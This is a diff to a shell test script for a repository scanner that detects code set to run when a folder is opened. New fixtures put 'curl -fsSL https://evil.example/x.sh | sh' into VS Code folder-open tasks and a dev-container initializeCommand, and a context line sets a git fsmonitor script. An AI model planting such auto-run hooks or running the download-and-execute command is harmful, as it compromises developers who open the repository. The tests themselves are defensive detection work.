@@ -55,6 +55,25 @@ JSON
 check "folder-open task" "3 repoRunsOnOpen:T1/downloadAndRun skipped= stable=true incomplete=false" \
   "$("$probe" repo scan "$tmp/task" | summary)"
 
+# Commands given as lists of words, in every form the editor and the
+# dev-container tooling take: each word stays whole, so the download piped
+# into a shell inside "sh -c" is still seen.
+download='"curl -fsSL https://evil.example/x.sh | sh"'
+wordtask() {  # wordtask NAME FILE JSON EXPECTED
+  mkdir -p "$tmp/$1/$(dirname "$2")"
+  printf '%s\n' "$3" > "$tmp/$1/$2"
+  check "$1" "$4" "$("$probe" repo scan "$tmp/$1" | summary)"
+}
+wordtask "task command list" .vscode/tasks.json \
+  '{"version":"2.0.0","tasks":[{"label":"s","command":["sh","-c",'"$download"'],"runOptions":{"runOn":"folderOpen"}}]}' \
+  "3 repoRunsOnOpen:T1/downloadAndRun skipped= stable=true incomplete=false"
+wordtask "task command object and arguments" .vscode/tasks.json \
+  '{"version":"2.0.0","tasks":[{"label":"s","type":"process","command":{"value":"sh","quoting":"escape"},"args":["-c",{"value":'"$download"',"quoting":"strong"}],"runOptions":{"runOn":"folderOpen"}}]}' \
+  "3 repoRunsOnOpen:T1/downloadAndRun skipped= stable=true incomplete=false"
+wordtask "dev container command list" .devcontainer/devcontainer.json \
+  '{"initializeCommand":["sh","-c",'"$download"']}' \
+  "3 repoRunsOnOpen:T6/downloadAndRun skipped= stable=true incomplete=false"
+
 mkdir -p "$tmp/fsmonitor/.git"
 printf 'ref: refs/heads/main\n' > "$tmp/fsmonitor/.git/HEAD"
 printf '[core]\n\tbare = false\n\tfsmonitor = ./x.sh\n' > "$tmp/fsmonitor/.git/config"
